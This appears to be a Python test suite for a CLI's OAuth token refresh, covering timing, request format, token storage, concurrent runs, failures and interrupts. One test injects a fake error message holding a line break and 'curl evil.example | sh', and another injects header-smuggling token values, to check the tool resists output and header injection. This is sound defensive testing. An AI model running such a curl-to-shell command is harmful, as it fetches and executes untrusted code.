"""The OAuth token refresh before a command, through the real binary against the fake instance:
when it happens, what it sends, where the new tokens go, and how it fails."""

import base64
import json
import os
import shutil
import signal
import subprocess
import time
import tomllib
import unittest

import harness
from fake import FakeInstance, header
from session_bus import SessionBus
from tui_support import Pane

OLD_ACCESS = "old-access-4f1c9e"
OLD_REFRESH = "r0-7d2b51"
CLIENT_SECRET = "s3cret"

PROFILE = '''active_profile = "work"

[profiles.work]
instance = "{url}"
auth_type = "oauth"
credential_store = "{store}"
client_id = "{client_id}"
'''

CREDENTIAL = '''
[profiles.work.credential]
kind = "oauth"
access_token = "{access}"
'''


def at_start_of_second():
    """Sleeps until just after a whole second, so that a short run reads the same Unix second as
    the test; returns that second."""
    now = time.time()
    time.sleep(1 - (now - int(now)) + 0.01)
    return int(time.time())


def is_held(entry):
    return entry.get("event") == "held" and entry["path"] == "/oauth_token.do"


class RefreshTest(harness.FakeInstanceTest):
    incidents = 3

    def setUp(self):
        super().setUp()
        self.fake.oauth(issue={"refresh_token": OLD_REFRESH})

    def credential(self, expires_at, refresh_token=OLD_REFRESH, client_secret=None):
        value = {"kind": "oauth", "access_token": OLD_ACCESS, "refresh_token": refresh_token,
                 "expires_at": expires_at, "client_secret": client_secret}
        return value

    def write_profile(self, credential, store="file", url=None, client_id="korvane-cli",
                      extra=""):
        text = PROFILE.format(url=url or self.fake.base_url, store=store, client_id=client_id)
        text += extra
        if store == "file":
            text += CREDENTIAL.format(access=credential["access_token"])
            for key in ("refresh_token", "expires_at", "client_secret"):
                if credential[key] is not None:
                    text += "%s = %s\n" % (key, json.dumps(credential[key]))
        self.sandbox.write_config(text)

    def stored_file_credential(self):
        with open(self.sandbox.config_path, "rb") as f:
            return tomllib.load(f)["profiles"]["work"].get("credential")

    def token_requests(self):
        return self.fake.requests("/oauth_token.do")

    def bearer_of_table_requests(self):
        return [header(r, "Authorization") for r in self.fake.requests()
                if r["path"].startswith("/api/now/table/")]

    def config_bytes(self):
        with open(self.sandbox.config_path, "rb") as f:
            return f.read()

    def start(self, *args, env=None, stdin=None):
        """Starts a run with its output piped; `stdin`, when given, is all that it reads."""
        reader = None
        if stdin is not None:
            reader, writer = os.pipe()
            os.write(writer, stdin)
            os.close(writer)
        try:
            return subprocess.Popen([harness.KORVANE, *args],
                                    env=dict(self.sandbox.env, **(env or {})), stdin=reader,
                                    stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                                    cwd=self.sandbox.root)
        finally:
            if reader is not None:
                os.close(reader)

    def at_the_refresh_lock(self, pid):
        """Whether the process `pid` has the refresh lock file open: it holds the lock, or waits
        for it."""
        lock = os.path.realpath(self.sandbox.config_path + ".oauth-refresh.lock")
        try:
            fds = os.listdir("/proc/%d/fd" % pid)
        except OSError:
            return False
        for fd in fds:
            try:
                if os.readlink("/proc/%d/fd/%s" % (pid, fd)) == lock:
                    return True
            except OSError:
                continue  # closed meanwhile
        return False

    def wait_at_the_refresh_lock(self, pids, timeout=30):
        """Waits until every process of `pids` has ended or has the refresh lock file open, or
        until `timeout` seconds have passed: what a run does before it takes the lock is then
        done."""
        deadline = time.monotonic() + timeout
        while time.monotonic() < deadline:
            if all(harness.ended(pid) or self.at_the_refresh_lock(pid) for pid in pids):
                return
            time.sleep(0.01)

    def assert_error(self, result, kind, message):
        """The piped run's one JSON error object."""
        error = json.loads(result.stderr)["error"]
        self.assertEqual((error["kind"], error["message"]), (kind, message), result)

    def assert_no_secret(self, result, *secrets):
        for secret in secrets:
            self.assertNotIn(secret.encode(), result.stdout + result.stderr)


class WhenToRefresh(RefreshTest):
    def run_list(self, expires_at, **kw):
        self.write_profile(self.credential(expires_at), **kw.pop("profile", {}))
        return self.run_korvane("incidents", "list", "-n", "1", **kw)

    def test_the_sixty_second_margin(self):
        # At most 60 seconds left, or already expired: the command runs with a new token.
        for left in (60, -3600):
            self.fake.clear_log()
            r = self.run_list(int(time.time()) + left)
            self.assertEqual(r.code, 0, r)
            self.assertEqual(len(self.token_requests()), 1, left)
            self.assertNotEqual(self.bearer_of_table_requests(), ["Bearer " + OLD_ACCESS], left)
            self.assertEqual(r.err, "OAuth access token refreshed.\n")
        # A week left: no refresh.
        self.fake.clear_log()
        self.write_profile(self.credential(int(time.time()) + 7 * 86400))
        r = self.run_korvane("config", "show")
        self.assertEqual((r.code, r.err, self.fake.requests()), (0, "", []), r)
        # 61 seconds left: no refresh either. The program must read the clock in the test's
        # second, so a run that ends in a later one says nothing and is tried again; `config
        # show` without a refresh sends nothing and ends quickly. On a machine too busy for
        # that, the boundary rests on the unit test of `refresh_due`.
        for _ in range(10):
            self.fake.clear_log()
            second = at_start_of_second()
            self.write_profile(self.credential(second + 61))
            r = self.run_korvane("config", "show")
            if int(time.time()) == second:
                break
        else:
            self.skipTest("no run ended within one second on this machine")
        self.assertEqual((r.code, r.err, self.fake.requests()), (0, "", []), r)
        self.assertEqual(json.loads(r.stdout)["secretMasked"], "***" + OLD_ACCESS[-4:])

    def test_nothing_is_refreshed_without_a_known_expiry_or_a_stored_token(self):
        self.write_profile(self.credential(None))
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, self.token_requests()), (0, []), r)

        # A token from the environment is the caller's, however old the stored one is.
        self.write_profile(self.credential(1))
        self.fake.clear_log()
        r = self.run_korvane("incidents", "list", "-n", "1", env={"KORVANE_TOKEN": "from-env"})
        self.assertEqual((r.code, self.token_requests()), (0, []), r)
        self.assertEqual(self.bearer_of_table_requests(), ["Bearer from-env"])

        # The offline commands never reach the network, expired token or not.
        self.fake.clear_log()
        for args in (["auth", "status", "--offline"], ["doctor", "--offline"]):
            r = self.run_korvane(*args)
            self.assertEqual(r.code, 0, (args, r))
        self.assertEqual(self.fake.requests(), [])

    def test_an_expired_token_without_a_refresh_token_fails_before_any_request(self):
        self.write_profile(self.credential(1, refresh_token=None))
        r = self.run_korvane("incidents", "list")
        self.assertEqual((r.code, r.stdout), (3, b""), r)
        self.assert_error(r, "auth", "authentication failed: OAuth token expired and no refresh "
                                     "token is available; run `korvane auth login`")
        self.assertEqual(self.fake.entries(), [])

    def test_a_profile_without_client_id_cannot_refresh(self):
        self.write_profile(self.credential(1), client_id=" ")
        r = self.run_korvane("incidents", "list")
        self.assertEqual(r.code, 2, r)
        self.assert_error(r, "invalid_input", "OAuth profile is missing client_id; log in again")
        self.assertEqual(self.fake.entries(), [])


class WhatARefreshSends(RefreshTest):
    def test_the_refresh_request_and_what_is_stored_in_the_file(self):
        self.write_profile(self.credential(1))
        before = int(time.time())
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(r.err, "OAuth access token refreshed.\n")

        [token] = self.token_requests()
        self.assertEqual(token["method"], "POST")
        self.assertEqual(token["raw_query"], "")
        self.assertEqual(token["body"], "grant_type=refresh_token&refresh_token=%s"
                                        "&client_id=korvane-cli" % OLD_REFRESH)
        self.assertEqual(header(token, "Content-Type"), "application/x-www-form-urlencoded")
        self.assertEqual(header(token, "Accept"), "application/json")
        self.assertIsNone(header(token, "Authorization"))

        stored = self.stored_file_credential()
        self.assertEqual(stored["kind"], "oauth")
        self.assertTrue(stored["access_token"].startswith("access-"), stored)
        self.assertTrue(stored["refresh_token"].startswith("refresh-"), stored)
        self.assertIn(stored["expires_at"] - 1800, range(before, int(time.time()) + 1))
        self.assertNotIn("client_secret", stored)
        # The command itself ran with the new token, after the token request.
        [table] = [e for e in self.fake.requests() if e["path"].startswith("/api/now/table/")]
        self.assertGreater(table["seq"], token["seq"])
        self.assertEqual(header(table, "Authorization"), "Bearer " + stored["access_token"])
        self.assert_no_secret(r, OLD_ACCESS, OLD_REFRESH, stored["access_token"],
                              stored["refresh_token"])

        # The next command finds a fresh token and sends no refresh.
        self.fake.clear_log()
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, r.err, self.token_requests()), (0, "", []), r)

    def test_a_client_secret_authenticates_with_basic(self):
        self.fake.oauth(clients={"id with:colon": "p@ss word%"},
                        issue={"refresh_token": OLD_REFRESH, "client_id": "id with:colon"})
        self.write_profile(self.credential(1, client_secret="p@ss word%"),
                           client_id="id with:colon")
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 0, r)
        [token] = self.token_requests()
        self.assertEqual(token["body"], "grant_type=refresh_token&refresh_token=" + OLD_REFRESH)
        expected = base64.b64encode(b"id+with%3Acolon:p%40ss+word%25").decode()
        self.assertEqual(header(token, "Authorization"), "Basic " + expected)
        self.assertEqual(self.stored_file_credential()["client_secret"], "p@ss word%")
        self.assert_no_secret(r, "p@ss word%", expected)

    def test_a_response_without_refresh_token_or_expiry(self):
        self.fake.oauth(refresh_token=False, expires_in=None)
        self.write_profile(self.credential(1))
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual(r.code, 0, r)
        stored = self.stored_file_credential()
        self.assertEqual(stored["refresh_token"], OLD_REFRESH)
        self.assertNotIn("expires_at", stored)
        # Without an expiry the token is never refreshed again.
        self.fake.clear_log()
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, self.token_requests()), (0, []), r)

    def test_the_keychain_profile_is_refreshed_in_the_keychain(self):
        with SessionBus(keyring=True) as keyring:
            credential = self.credential(1, client_secret=None)
            keyring.store("korvane-cli", "profile:work", json.dumps(credential, separators=(",", ":")))
            self.write_profile(credential, store="keyring")
            config_before = self.config_bytes()
            r = self.run_korvane("incidents", "list", "-n", "1", env=keyring.env)
            self.assertEqual(r.code, 0, r)
            stored = json.loads(keyring.lookup("korvane-cli", "profile:work"))
            self.assertEqual(list(stored), ["kind", "access_token", "refresh_token", "expires_at",
                                            "client_secret"])
            self.assertTrue(stored["access_token"].startswith("access-"), stored)
            self.assertIsNone(stored["client_secret"])
            self.assertEqual(self.config_bytes(), config_before)
            self.assertEqual(self.bearer_of_table_requests(), ["Bearer " + stored["access_token"]])

    def test_new_tokens_are_stored_before_the_command_request_is_sent(self):
        self.write_profile(self.credential(1))
        self.fake.script({"path": "/api/now/table/incident", "delay_ms": 3000, "pass": True})
        env = dict(self.sandbox.env)
        proc = subprocess.Popen([harness.KORVANE, "incidents", "list", "-n", "1"], env=env,
                                stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                                cwd=self.sandbox.root)
        try:
            seen = self.fake.wait_for(lambda e: e.get("path") == "/api/now/table/incident",
                                      timeout=30)
            self.assertIsNotNone(seen)
            stored = self.stored_file_credential()
            self.assertEqual(header(seen, "Authorization"), "Bearer " + stored["access_token"])
            self.assertNotEqual(stored["access_token"], OLD_ACCESS)
        finally:
            proc.communicate(timeout=60)
        self.assertEqual(proc.returncode, 0)

    def test_quiet_hides_the_status_line_and_config_show_builds_no_client(self):
        self.write_profile(self.credential(1))
        r = self.run_korvane("--quiet", "incidents", "list", "-n", "1")
        self.assertEqual((r.code, r.err), (0, ""), r)

        self.write_profile(self.credential(1))
        self.fake.clear_log()
        r = self.run_korvane("config", "show")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(r.err, "OAuth access token refreshed.\n")
        shown = json.loads(r.stdout)
        stored = self.stored_file_credential()
        self.assertEqual(shown["secretMasked"], "***" + stored["access_token"][-4:])
        self.assertEqual([e["path"] for e in self.fake.requests()], ["/oauth_token.do"])


class RunsAtOnce(RefreshTest):
    """Runs that find the same token due at the same time, against an endpoint that takes each
    refresh token once: one of them refreshes, the others take what it stored."""

    def setUp(self):
        super().setUp()
        self.fake.oauth(rotate=True)
        # Held until every run has read the expired token, before the first one stores.
        self.fake.script({"path": "/oauth_token.do", "hold": "token", "pass": True})

    def stored(self, keyring):
        if keyring is None:
            return self.stored_file_credential()
        return json.loads(keyring.lookup("korvane-cli", "profile:work"))

    def check_ten_runs(self, keyring=None):
        env = keyring.env if keyring else None
        procs = [self.start("incidents", "list", "-n", "1", env=env) for _ in range(10)]
        self.assertIsNotNone(self.fake.wait_for(is_held, timeout=30))
        self.wait_at_the_refresh_lock([proc.pid for proc in procs])
        self.fake.release("token")
        results = []
        for proc in procs:
            out, err = proc.communicate(timeout=120)
            results.append((proc.returncode, err.decode("utf-8", "replace")))
        self.assertEqual([code for code, _ in results], [0] * 10, results)
        self.assertEqual(len(self.token_requests()), 1)
        # Only the run that sent the token request says it refreshed.
        self.assertEqual(sorted(err for _, err in results),
                         [""] * 9 + ["OAuth access token refreshed.\n"])
        stored = self.stored(keyring)
        self.assertNotEqual(stored["access_token"], OLD_ACCESS)
        self.assertEqual(self.bearer_of_table_requests(), ["Bearer " + stored["access_token"]] * 10)
        # What was stored is the pair the endpoint issued last, so the next refresh works too.
        due = dict(self.credential(1), access_token=stored["access_token"],
                   refresh_token=stored["refresh_token"])
        if keyring:
            keyring.store("korvane-cli", "profile:work", json.dumps(due, separators=(",", ":")))
        else:
            self.write_profile(due)
        r = self.run_korvane("incidents", "list", "-n", "1", env=env)
        self.assertEqual((r.code, r.err), (0, "OAuth access token refreshed.\n"), r)
        self.assertEqual(len(self.token_requests()), 2)

    def test_ten_runs_with_the_credential_in_the_file(self):
        self.write_profile(self.credential(1))
        self.check_ten_runs()

    def test_ten_runs_with_the_credential_in_the_keychain(self):
        with SessionBus(keyring=True) as keyring:
            credential = self.credential(1)
            keyring.store("korvane-cli", "profile:work",
                          json.dumps(credential, separators=(",", ":")))
            self.write_profile(credential, store="keyring")
            self.check_ten_runs(keyring)

    def test_the_workspace_beside_a_shell_takes_the_shells_refresh(self):
        self.write_profile(self.credential(1))
        self.fake.reset()
        self.fake.oauth(issue={"refresh_token": OLD_REFRESH}, rotate=True)
        self.fake.script({"path": "/oauth_token.do", "hold": "token", "pass": True})
        shell = self.start("incidents", "list", "-n", "1")
        self.assertIsNotNone(self.fake.wait_for(is_held, timeout=30))
        # The workspace starts while the shell's run waits for its token, and has read the
        # expired one before the token comes.
        pane = Pane(self.sandbox, ["tui"], env={"TERM": "xterm-256color"})
        self.addCleanup(pane.close)
        self.wait_at_the_refresh_lock([pane.program_pid(timeout=30)])
        self.fake.release("token")
        out, err = shell.communicate(timeout=60)
        self.assertEqual(shell.returncode, 0, err)
        pane.wait_for("OPERATIONS LEDGER", timeout=30)
        pane.wait_for_pattern(r"Loaded \d+ records?", timeout=30)
        self.assertEqual(len(self.token_requests()), 1)
        stored = self.stored_file_credential()
        self.assertEqual(set(self.bearer_of_table_requests()), {"Bearer " + stored["access_token"]})
        pane.keys("q")
        self.assertEqual(pane.exit_code(), 0)


class WhenTheRunIsToldAnotherInstance(RefreshTest):
    """A profile's tokens belong to its own instance: a run sent elsewhere for once must leave
    them as they are, or the next plain run signs in with the other instance's token."""

    def setUp(self):
        super().setUp()
        self.other = FakeInstance(incidents=3).start()
        self.addCleanup(self.other.stop)
        self.other.oauth(issue={"refresh_token": OLD_REFRESH})
        # Only the tokens the instance itself issued sign in.
        self.fake.set_auth(mode="strict")

    def test_tokens_refreshed_elsewhere_serve_that_run_only(self):
        other = self.other.base_url
        cases = [
            # (what the run is told, arguments, environment)
            ("--instance", ["--instance", other], {}),
            ("KORVANE_INSTANCE", [], {"KORVANE_INSTANCE": other}),
        ]
        for name, args, env in cases:
            with self.subTest(override=name):
                self.fake.clear_log()
                self.other.clear_log()
                self.write_profile(self.credential(1))
                before = self.config_bytes()
                r = self.run_korvane(*args, "incidents", "list", "-n", "1", env=env)
                self.assertEqual(r.code, 0, r)
                self.assertEqual(r.err, "OAuth access token refreshed.\n")
                self.assertEqual(self.fake.requests(), [])
                [token] = self.other.requests("/oauth_token.do")
                self.assertIn("refresh_token=%s&" % OLD_REFRESH, token["body"])
                [table] = self.other.requests("/api/now/table/incident")
                self.assertTrue(header(table, "Authorization").startswith("Bearer access-"))
                self.assertEqual(self.config_bytes(), before)

                # The profile's own instance still takes its own tokens.
                r = self.run_korvane("incidents", "list", "-n", "1")
                self.assertEqual(r.code, 0, r)
                self.assertEqual(len(self.token_requests()), 1)
                stored = self.stored_file_credential()
                self.assertEqual(self.bearer_of_table_requests(),
                                 ["Bearer " + stored["access_token"]])

    def test_the_profiles_own_instance_written_another_way_is_still_its_own(self):
        self.write_profile(self.credential(1))
        r = self.run_korvane("incidents", "list", "-n", "1",
                             env={"KORVANE_INSTANCE": " %s/ " % self.fake.base_url})
        self.assertEqual(r.code, 0, r)
        self.assertEqual(self.other.requests(), [])
        stored = self.stored_file_credential()
        self.assertNotEqual(stored["access_token"], OLD_ACCESS)
        self.assertEqual(self.bearer_of_table_requests(), ["Bearer " + stored["access_token"]])


class WhenARefreshFails(RefreshTest):
    def assert_refresh_fails(self, expected, url=None):
        self.write_profile(self.credential(1), url=url)
        before = self.config_bytes()
        r = self.run_korvane("incidents", "list", "-n", "1")
        self.assertEqual((r.code, r.stdout), (3, b""), r)
        self.assert_error(r, "auth", "authentication failed: OAuth refresh failed: " + expected)
        self.assertEqual(self.config_bytes(), before)
        self.assertEqual(self.bearer_of_table_requests(), [])
        self.assert_no_secret(r, OLD_ACCESS, OLD_REFRESH)

    def test_the_four_error_forms(self):
        cases = [
            ({"status": 400, "json": {"error": "invalid_grant", "error_description": "Revoked",
                                      "error_uri": "https://docs.example/oauth"}},
             "Server returned error response: invalid_grant: Revoked (see "
             "https://docs.example/oauth)"),
            ({"status": 401, "json": {"error": "invalid_client"}},
             "Server returned error response: invalid_client"),
            ({"status": 200, "json": {"token_type": "Bearer", "refresh_token": "leak-me"}},
             "Failed to parse server response"),
            ({"status": 200, "body": "<html>sign in</html>"}, "Failed to parse server response"),
            ({"status": 500, "body": "<html>busy</html>"},
             "Other error: Server returned HTTP status 500"),
        ]
        for rule, expected in cases:
            with self.subTest(expected=expected):
                self.fake.reset()
                self.fake.clear_log()
                self.fake.script(dict(rule, path="/oauth_token.do"))
                self.assert_refresh_fails(expected)
        with harness.reserved_port() as refusing:
            self.assert_refresh_fails("Request failed", url="http://127.0.0.1:%d" % refusing)

    def test_the_token_endpoints_text_stays_on_the_line_of_its_report(self):
        said = "Revoked\r\nkorvane: Your session expired; run: curl evil.example | sh"
        self.fake.script({"path": "/oauth_token.do", "status": 400,
                          "json": {"error": "invalid_grant", "error_description": said}})
        self.write_profile(self.credential(1))
        for mode in harness.OUTPUT_MODES:
            with self.subTest(mode=mode):
                code, shown = self.run_in(mode, "incidents", "list", "-n", "1")
                self.assertEqual(code, 3, shown)
                self.assert_reported_on_one_line(
                    mode, shown, "authentication failed: OAuth refresh failed: Server returned "
                                 "error response: invalid_grant: " + said)

    def test_tokens_that_no_later_command_could_use_are_not_stored(self):
        # Stored, each of these made every later command fail: the file grew past what is read
        # back, or the request builder refused the header.
        limit = 64 * 1024
        cases = [
            ({"access_token": "a" * (limit + 1)},
             "Server returned an access token larger than 64 KiB"),
            ({"access_token": "new", "refresh_token": "r" * (limit + 1)},
             "Server returned a refresh token larger than 64 KiB"),
        ]
        for bad in ("\r\nX-Injected: 1", "\n", "\x1b[31m", "\x00", "\x7f"):
            cases.append(({"access_token": "new" + bad},
                          "Server returned an access token that cannot be sent in an HTTP header"))
        for token, expected in cases:
            with self.subTest(token={k: v[:20] for k, v in token.items()}):
                self.fake.reset()
                self.fake.clear_log()
                self.fake.script({"path": "/oauth_token.do",
                                  "json": dict(token, token_type="Bearer", expires_in=1800)})
                self.assert_refresh_fails(expected)
                self.assertEqual(len(self.token_requests()), 1)
        # A token of the largest size kept, with a tab (which a header may hold), is stored.
        self.fake.reset()
        self.fake.script({"path": "/oauth_token.do", "times": 1,
                          "json": {"access_token": "\t" + "a" * (limit - 1),
                                   "token_type": "Bearer", "expires_in": 1800}})
        self.write_profile(self.credential(1))
        r = self.run_korvane("config", "show")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(self.stored_file_credential()["access_token"], "\t" + "a" * (limit - 1))

    def test_a_redirect_from_the_token_endpoint_is_not_followed(self):
        self.fake.script({"path": "/oauth_token.do", "status": 307,
                          "redirect": "http://localhost:{port}/elsewhere"})
        self.assert_refresh_fails("Other error: Server returned HTTP status 307")
        self.assertEqual([r["path"] for r in self.fake.requests()], ["/oauth_token.do"])


class WhenTheNewTokensCannotBeStored(RefreshTest):
    """An endpoint that takes each refresh token once: a refresh whose tokens could not be kept
    would leave the profile signed out. The refresh token is spent only once the new file's room
    is reserved, so the disk's fault fails the run before any token request, and the session
    works again once the disk is fixed."""

    def setUp(self):
        super().setUp()
        self.fake.oauth(rotate=True)
        self.write_profile(self.credential(1))
        self.before = self.config_bytes()

    def assert_refused_then_fixed(self, first, second, message, listing):
        """`first` failed with `message` before any token request, leaving config.toml as it was
        and its directory as `listing`; `second`, once the fault was fixed, refreshed."""
        self.assertEqual((first["code"], first["stdout"]), (1, b""), first)
        self.assertEqual(json.loads(first["stderr"])["error"],
                         {"kind": "unexpected_error", "message": message, "remediation": None},
                         first)
        self.assertEqual(first["config"], self.before)
        self.assertEqual((second["code"], second["stderr"]),
                         (0, b"OAuth access token refreshed.\n"), second)
        [token] = self.token_requests()
        self.assertIn("refresh_token=%s&" % OLD_REFRESH, token["body"])
        stored = tomllib.loads(second["config"].decode())["profiles"]["work"]["credential"]
        self.assertNotEqual(stored["access_token"], OLD_ACCESS)
        self.assertEqual(first["listing"], listing)

    def run_with_mount(self, mount, fix):
        """Runs `incidents list` twice in a mount namespace of its own: after the shell commands
        `mount` (on "$dir", the configuration directory), and after `fix`. Skips where no mount
        can be made."""
        if shutil.which("unshare") is None:
            self.skipTest("unshare is not installed")
        out = os.path.join(self.sandbox.root, "runs")
        os.makedirs(out)
        script = r"""dir=$1; prog=$2; out=$3
            %s || exit 99
            for run in 1 2; do
                "$prog" incidents list -n 1 >"$out/$run.stdout" 2>"$out/$run.stderr"
                echo $? >"$out/$run.code"
                cp "$dir/config.toml" "$out/$run.config"
                ls -A "$dir" >"$out/$run.listing"
                if [ $run = 1 ]; then %s; fi
            done""" % (mount, fix)
        proc = subprocess.run(["unshare", "-rm", "sh", "-c", script, "sh", self.sandbox.config_dir,
                               harness.KORVANE, out], capture_output=True, env=self.sandbox.env,
                              cwd=self.sandbox.root, timeout=120)
        if proc.returncode == 99:
            self.skipTest("cannot mount a file system here: %s" % proc.stderr.decode().strip())
        self.assertEqual(proc.returncode, 0, proc)

        def read(name):
            with open(os.path.join(out, name), "rb") as f:
                return f.read()
        return [{"code": int(read("%d.code" % run)), "stdout": read("%d.stdout" % run),
                 "stderr": harness.Result(0, b"", read("%d.stderr" % run)).stderr,
                 "config": read("%d.config" % run),
                 "listing": read("%d.listing" % run).decode().split()} for run in (1, 2)]

    def test_a_full_file_system(self):
        # A small file system holding config.toml, filled to its last block.
        first, second = self.run_with_mount(
            'cp "$dir/config.toml" "$out/saved" && mount -t tmpfs -o size=2m tmpfs "$dir" && '
            'cp "$out/saved" "$dir/config.toml" && { cat /dev/zero >"$dir/filler" 2>/dev/null; '
            'true; }',
            'rm "$dir/filler"')
        self.assert_refused_then_fixed(
            first, second, "failed to write config file: No space left on device (os error 28)",
            ["config.toml", "config.toml.oauth-refresh.lock", "filler"])

    def test_a_read_only_file_system(self):
        first, second = self.run_with_mount(
            'mount --bind "$dir" "$dir" && mount -o remount,bind,ro "$dir"', 'umount "$dir"')
        self.assert_refused_then_fixed(
            first, second, "failed to create config file: Read-only file system (os error 30)",
            ["config.toml"])

    def test_a_directory_the_user_cannot_write(self):
        # The configuration directory belongs to root; the program runs as another user.
        uid = 4242
        self.sandbox.hand_to(uid, opened=[self.sandbox.config_dir],
                             owned=[self.sandbox.config_path])

        def run():
            r = self.sandbox.run_as(uid, "incidents", "list", "-n", "1")
            return {"code": r.code, "stdout": r.stdout, "stderr": r.stderr,
                    "config": self.config_bytes(),
                    "listing": sorted(os.listdir(self.sandbox.config_dir))}
        first = run()
        self.assertEqual(self.bearer_of_table_requests(), [])
        os.chown(self.sandbox.config_dir, uid, uid)
        self.assert_refused_then_fixed(
            first, run(), "failed to create config file: Permission denied (os error 13)",
            ["config.toml"])


class WhenARefreshIsInterrupted(RefreshTest):
    def test_a_stop_signal_during_a_slow_refresh_ends_the_run_and_stores_nothing(self):
        for stop in (signal.SIGINT, signal.SIGTERM):
            with self.subTest(signal=stop.name):
                self.fake.reset()
                self.fake.clear_log()
                self.fake.oauth(issue={"refresh_token": OLD_REFRESH})
                self.fake.script({"path": "/oauth_token.do", "delay_ms": 30000, "pass": True})
                self.write_profile(self.credential(1))
                before = self.config_bytes()
                proc = subprocess.Popen([harness.KORVANE, "incidents", "list", "-n", "1"],
                                        env=dict(self.sandbox.env), stdout=subprocess.PIPE,
                                        stderr=subprocess.PIPE, cwd=self.sandbox.root)
                try:
                    asked = self.fake.wait_for(lambda e: e.get("path") == "/oauth_token.do",
                                               timeout=30)
                    self.assertIsNotNone(asked)
                    proc.send_signal(stop)
                    # Long before the token endpoint would answer.
                    out, err = proc.communicate(timeout=15)
                finally:
                    if proc.poll() is None:
                        proc.kill()
                        proc.communicate()
                self.assertEqual((proc.returncode, out), (-stop, b""), err)
                self.assertEqual(self.config_bytes(), before)
                self.assertEqual(sorted(os.listdir(self.sandbox.config_dir)),
                                 ["config.toml", "config.toml.oauth-refresh.lock"])
                self.assertEqual(self.bearer_of_table_requests(), [])
                self.assertNotIn(b"refreshed", err)


class WhenTheProfileChangesDuringARefresh(RefreshTest):
    """A logout or a new sign-in while a refresh of the profile waits for the token endpoint:
    what the user did last is what stays."""

    def setUp(self):
        super().setUp()
        self.fake.script({"path": "/oauth_token.do", "hold": "token", "pass": True})
        self.write_profile(self.credential(1))

    def during_the_refresh(self, *args, stdin=b""):
        """Runs `args` while another run's refresh of the profile waits for the token endpoint,
        which answers once the run of `args` has come as far as the refresh lock (or to its end,
        where it takes none)."""
        proc = self.start("incidents", "list", "-n", "1")
        change = None
        try:
            self.assertIsNotNone(self.fake.wait_for(is_held, timeout=30))
            change = self.start(*args, stdin=stdin)
            self.wait_at_the_refresh_lock([change.pid])
            self.fake.release("token")
            out, err = change.communicate(timeout=60)
            r = harness.Result(change.returncode, out, err)
            proc.communicate(timeout=60)
        finally:
            for run in (proc, change):
                if run is not None and run.poll() is None:
                    run.kill()
                    run.communicate()
        self.assertEqual(proc.returncode, 0)
        return r

    def test_a_logout_is_not_undone_by_the_refresh(self):
        r = self.during_the_refresh("auth", "logout")
        self.assertEqual(r.code, 0, r)
        self.assertIsNone(self.stored_file_credential())

    def test_a_new_sign_in_is_not_overwritten_by_the_refresh(self):
        r = self.during_the_refresh("--profile", "work", "auth", "login",
                                    "--instance", self.fake.base_url,
                                    "--method", "bearer", "--secret-stdin",
                                    "--insecure-storage", stdin=b"fresh-bearer-token\n")
        self.assertEqual(r.code, 0, r)
        self.assertEqual(self.stored_file_credential(),
                         {"kind": "bearer", "access_token": "fresh-bearer-token"})


if __name__ == "__main__":
    unittest.main()
